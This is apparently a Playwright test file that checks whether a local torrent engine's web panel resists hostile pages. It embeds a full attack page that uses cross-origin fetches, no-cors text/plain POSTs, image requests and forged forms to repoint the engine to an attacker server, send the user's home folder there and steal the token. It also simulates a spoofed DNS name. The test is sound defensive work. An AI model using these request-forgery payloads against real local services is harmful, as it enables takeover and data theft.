// Two real pages in Chromium against one engine: the engine's own panel, and a page of another
// local server (a dev server, another program's panel) that tries everything a hostile page
// can do without the user: read, change, add, pause with an <img>, post text/plain forms,
// start a send of the home folder to its own server, and take the token.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import { startEngine, tmpDir, freePort, type Engine } from '../helpers/engine.js';
import { launchBrowser, openPanel, until } from '../helpers/browser.js';
import { startService, type Service } from '../../standin/server.js';
import { addAccount, issueToken } from '../../standin/auth.js';
import type { Browser } from 'playwright-core';

/**
 * HASH is the torrent that `before` adds. OTHER_HASH occurs only in the attack page, so a job with
 * it could only have come from there.
 */
const HASH = 'c'.repeat(40);
const OTHER_HASH = 'd'.repeat(40);
let svc: Service;
let eng: Engine;
let browser: Browser;
let token = '';
let jobId = '';
/** Every request that reached the other local server, with its bearer token if any. */
const reached: { url: string; auth: string }[] = [];
let evil: http.Server[] = [];
let evilPort = 0;

/**
 * A function, because `eng` has no value until `before` has run.
 */
const settingsFile = () => path.join(eng.dataDir, 'strovik-settings.json');

/** The hostile page: every attempt runs, then it reports what it could read. */
function attackPage(): string {
  const targets = [`http://127.0.0.1:${eng.port}`, `http://localhost:${eng.port}`];
  const self = `http://localhost:${evilPort}`;
  const script = `
const T = ${JSON.stringify(targets)};
const SELF = ${JSON.stringify(self)};
const HOME = ${JSON.stringify(eng.home)};
const ID = ${JSON.stringify(jobId)};
const read = {};
function img(url) { return new Promise((r) => { const i = new Image(); i.onload = i.onerror = r; i.src = url; }); }
function form(url, name, value) {
  return new Promise((r) => {
    const fr = document.createElement('iframe'); fr.name = 'f' + Math.random().toString(36).slice(2); fr.onload = r;
    document.body.appendChild(fr);
    const f = document.createElement('form'); f.method = 'POST'; f.action = url; f.enctype = 'text/plain'; f.target = fr.name;
    const i = document.createElement('input'); i.name = name; i.value = value; f.appendChild(i);
    document.body.appendChild(f); f.submit();
  });
}
async function run() {
  for (const t of T) {
    for (const p of ['/ui/state', '/ui/settings', '/ui/auth/me', '/ui/p2p']) {
      try { const r = await fetch(t + p); read[t + p] = r.status + ' ' + (await r.text()); } catch (e) { read[t + p] = 'blocked'; }
    }
    const plain = (p, body) => fetch(t + p, { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'text/plain' }, body: JSON.stringify(body) }).catch(() => {});
    await plain('/ui/settings', { server: SELF, dlDir: HOME + '/rubati', token: 'attacker' });
    await plain('/ui/add', { src: 'magnet:?xt=urn:btih:${OTHER_HASH}' });
    await plain('/ui/job/send', { dir: HOME, server: SELF, token: 'attacker' });
    await plain('/ui/auth/token', { token: 'attacker' });
    await plain('/ui/t/' + ID + '/pause', {});
    for (const p of ['/ui/pause', '/ui/t/' + ID + '/pause', '/ui/auth/me', '/ui/stop', '/ui/auth/token?token=attacker', '/ui/decide?s=x&a=1']) await img(t + p);
    await form(t + '/ui/settings', '{"server":"' + SELF + '","x":"', '"}');
    await form(t + '/ui/job/send', '{"dir":"' + HOME + '","server":"' + SELF + '","x":"', '"}');
    await form(t + '/ui/add', '{"src":"magnet:?xt=urn:btih:${OTHER_HASH}","x":"', '"}');
  }
  // Only now ask who is signed in, after the attempts to point the engine here.
  for (const t of T) await img(t + '/ui/auth/me');
  // Every attempt has had its answer by now. A route that got through would show in the state
  // the test reads next: settings answers wait for the write, a started job has left "pronto",
  // a token is checked before its answer goes.
  window.done = read;
}
run();`;
  return `<!doctype html><html><body><p>pagina di un altro programma</p><script>${script}</script></body></html>`;
}

// The order matters: the engine's settings need the service's address and a token, and the attack
// page needs the engine's port and home and the job's id.
before(async () => {
  svc = await startService({ dataDir: tmpDir('svc-') });
  addAccount(svc, { email: 'u@example.org', password: 'pw', user: { username: 'u' } });
  token = issueToken(svc, 'u@example.org');
  eng = await startEngine({
    settings: { server: svc.url, token, user: { username: 'u' } },
    env: { STROVIK_BT_TEST: JSON.stringify({ dht: false, lsd: false, nat: false }) },
  });
  jobId = (await (await eng.post('/ui/add', { src: 'magnet:?xt=urn:btih:' + HASH })).json()).id;
  assert.ok(jobId);
  evilPort = await freePort();
  const handler: http.RequestListener = (req, res) => {
    // Noted before answering, so a request shows up whether the browser or the engine sent it.
    reached.push({ url: req.url ?? '', auth: String(req.headers.authorization ?? '') });
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    // The page is built per request rather than up front, when the job id and both ports are
    // known.
    res.end(req.url === '/' ? attackPage() : '{}');
  };
  // `localhost` may resolve to either address, so both are bound on the same port. Where one
  // cannot be bound, for instance without IPv6, the 'error' event resolves the promise too and the
  // `listening` check leaves that server out.
  for (const host of ['127.0.0.1', '::1']) {
    const s = http.createServer(handler);
    await new Promise<void>((resolve) => { s.once('error', () => resolve()); s.listen(evilPort, host, () => resolve()); });
    if (s.listening) evil.push(s);
  }
  browser = await launchBrowser();
});
// The optional calls let the clean-up run even when `before` failed half-way. Open keep-alive
// connections are cut first, as they could hold a closing server open.
after(async () => {
  await browser?.close();
  for (const s of evil) { s.closeAllConnections(); s.close(); }
  await eng?.stop();
  await svc?.close();
});

/** Runs the attack page at `url` in `b` and checks that it read, changed and started nothing. */
async function attackFrom(url: string, b: Browser): Promise<void> {
  const settingsBefore = fs.readFileSync(settingsFile(), 'utf8');
  const stateBefore = await eng.state();
  const meCalls = () => svc.calls.filter((c) => c.path === '/auth/me').length;
  const meBefore = meCalls();

  const p = await openPanel(url, { browser: b });
  try {
    const read = (await until(() => p.page.evaluate(() => (window as any).done), 20000, 'the attack page')) as Record<string, string>;
    for (const [url, got] of Object.entries(read)) assert.equal(got, 'blocked', url);
  } finally {
    await p.close();
  }

  assert.equal(fs.readFileSync(settingsFile(), 'utf8'), settingsBefore, 'settings file untouched');
  const st = await eng.state();
  assert.deepEqual(st.torrents.map((t) => [t.id, t.status]), stateBefore.torrents.map((t) => [t.id, t.status]), 'no torrent added, none paused');
  assert.equal(st.torrents[0].status, 'metadati');
  assert.deepEqual([st.phase, st.job, st.serverJob, st.server, st.dlDir, st.token], ['pronto', '', null, svc.url, stateBefore.dlDir, 'set']);
  assert.ok(!st.logs.some((l: string) => /Pausa|richiesta|❌/.test(l)), st.logs.join('\n'));
  assert.ok(!fs.existsSync(path.join(eng.home, 'rubati')));
  assert.equal(meCalls(), meBefore, 'no sign-in check was started');
  assert.deepEqual(reached.filter((r) => r.url !== '/' && r.url !== '/favicon.ico'), [], 'nothing came back to the other server');
  assert.ok(reached.every((r) => r.auth === ''), 'the token never reached the other server');
}

test('a page of another local server can read, change and start nothing, and never gets the token', async () => {
  await attackFrom(`http://localhost:${evilPort}/`, browser);
});

test('a plain-http page under the service\'s web domain is as foreign (a spoofed DNS answer on a shared network)', async () => {
  // The name resolves to this machine, as a spoofed answer would make it.
  const spoofed = await launchBrowser(['--host-resolver-rules=MAP evil.kelvaro.com 127.0.0.1']);
  try {
    await attackFrom(`http://evil.kelvaro.com:${evilPort}/`, spoofed);
  } finally {
    await spoofed.close();
  }
});

test('the engine\'s own page works, under every loopback name of its port', async () => {
  const p = await openPanel(eng.url + '/', { browser });
  try {
    const got = await p.page.evaluate(async ({ id, port }) => {
      const out: Record<string, unknown> = {};
      out.state = (await (await fetch('/ui/state')).json()).torrents.length;
      out.settings = (await (await fetch(`http://localhost:${port}/ui/settings`)).json()).token;
      out.me = (await (await fetch('/ui/auth/me')).json()).loggedIn;
      out.pause = (await fetch(`/ui/t/${id}/pause`, { method: 'POST' })).status;
      return out;
    }, { id: jobId, port: eng.port });
    assert.deepEqual(got, { state: 1, settings: 'set', me: true, pause: 200 });
    assert.equal((await eng.state()).torrents[0].status, 'pausa');
    // A plain GET of its own origin carries no Origin, like the engine's own tracker requests
    // or a media file opened from the panel: it changes nothing; the panel posts JSON instead.
    assert.equal(await p.page.evaluate(async (id) => (await fetch(`/ui/t/${id}/resume`)).status, jobId), 403);
    assert.equal((await eng.state()).torrents[0].status, 'pausa');
    await p.page.evaluate(async (id) => { await fetch(`/ui/t/${id}/resume`, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: '{}' }); }, jobId);
    assert.notEqual((await eng.state()).torrents[0].status, 'pausa');
  } finally {
    await p.close();
  }
  assert.ok(reached.every((r) => r.auth === ''));
});
